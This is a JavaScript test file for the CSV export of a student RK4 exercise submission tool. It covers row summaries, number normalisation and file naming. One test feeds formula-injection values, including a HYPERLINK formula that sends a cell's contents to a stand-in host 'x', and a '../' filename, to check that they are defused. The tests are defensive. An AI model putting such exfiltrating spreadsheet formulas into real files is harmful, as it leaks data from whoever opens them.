// The student's work as the file they hand in: a row's summary, each number as typed in plain
// decimal, and the file's lines in both of the page's forms.

import test from "node:test";
import assert from "node:assert/strict";
import * as dosya from "../../../web/teslim/teslim_dosyasi.js";

test("a row's summary: its boxes by the kind of what was said of them", () => {
  assert.equal(dosya.ozet({ yi: "1", k0: "-0.1", k1: "-0.09", y: "0.9" }, {
    k0: { sinif: "dogru" }, k1: { sinif: "kismen" }, y: { sinif: "kismen" },
  }), "4 kutu: Doğru 1, Kısmen doğru 2, denetlenmedi 1");
  assert.equal(dosya.ozet({ k2: "abc" }, { k2: { sinif: "gecersiz" } }), "1 kutu: geçersiz 1");
  // The student's own yᵢ, carried or typed, is a number the step goes on from: no "geçersiz".
  assert.equal(dosya.ozet({ yi: "0.4967", k0: "-0.0497" }, { yi: { sinif: "bilgi" }, k0: { sinif: "kendi" } }),
               "2 kutu: Tutarlı 1, Kendi yᵢ 1");
});

test("the number as typed, every digit kept, in plain decimal", () => {
  for (const [yazilan, duz] of [["-0.0600", "-0.0600"], ["−0,0600", "-0.0600"], ["6.7032e-2", "0.067032"],
                                ["0.3328720", "0.3328720"], ["1e3", "1000"], [" -.5 ", "-0.5"],
                                ["abc", null], ["", null]]) {
    assert.equal(dosya.duz_sayi(yazilan), duz, yazilan);
  }
});

test("the file: a line per box, in both forms, a number as a number, text quoted as needed", () => {
  const satirlar = dosya.satirlari([
    { i: 1, kutular: { k1: "-0,0814353", k2: "abc;d" },
      yargilar: { k1: { tur: "yanlis", sinif: "yanlis", yanlislar: ["k_yarim_degil"], kutu: null },
                  k2: { tur: "gecersiz", sinif: "gecersiz", yanlislar: [], kutu: null } } },
    { i: 4, kutular: { y: "0.6077" }, yargilar: {} },
    { i: 7, kutular: { yi: "0.4967" }, yargilar: { yi: { tur: "kendi_yi", sinif: "bilgi", yanlislar: [], kutu: null } } },
  ], { ad: "Yılmaz, Ayşe", numara: "2024 001" });
  const nokta = dosya.csv(satirlar, false);
  const virgul = dosya.csv(satirlar, true);
  assert.equal(nokta, "\ufeffAd Soyad,Numara,Satır,Kutu,Sayı,Tür,Yanlış,Dayanak\r\n" +
    '"Yılmaz, Ayşe",2024 001,2,k1,-0.0814353,Yanlış,yᵢ + k0/2 yerine yᵢ + k0 almak,\r\n' +
    '"Yılmaz, Ayşe",2024 001,2,k2,"abc;d",Geçersiz,,\r\n' +
    '"Yılmaz, Ayşe",2024 001,5,yᵢ₊₁,0.6077,Denetlenmedi,,\r\n' +
    '"Yılmaz, Ayşe",2024 001,8,yᵢ,0.4967,Kendi yᵢ,,\r\n');
  assert.equal(virgul.split("\r\n")[1],
    '"Yılmaz, Ayşe";2024 001;2;k1;"-0,0814353";Yanlış;yᵢ + k0/2 yerine yᵢ + k0 almak;');
  // Nothing typed is taken for a formula when the file is opened: a name, a number and a
  // box that a spreadsheet would run, each after an apostrophe; a box that it would take
  // for a number it is not, the same.
  const tuzak = dosya.csv(dosya.satirlari([
    { i: 0, kutular: { k0: "=1+1", k1: "1e999", k2: "@SUM(A1)" }, yargilar: {} },
  ], { ad: '=HYPERLINK("http://x/?leak="&B2,"tıkla")', numara: "+1+1" }), false).split("\r\n");
  assert.deepEqual(tuzak.slice(1, 4), [
    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k0,\'=1+1,Denetlenmedi,,',
    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k1,\'1e999,Denetlenmedi,,',
    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k2,\'@SUM(A1),Denetlenmedi,,']);
  assert.equal(dosya.dosya_adi("2024 001"), "rk4-calismam-2024001.csv");
  assert.equal(dosya.dosya_adi(""), "rk4-calismam.csv");
  assert.equal(dosya.dosya_adi("../ş"), "rk4-calismam-s.csv");
});
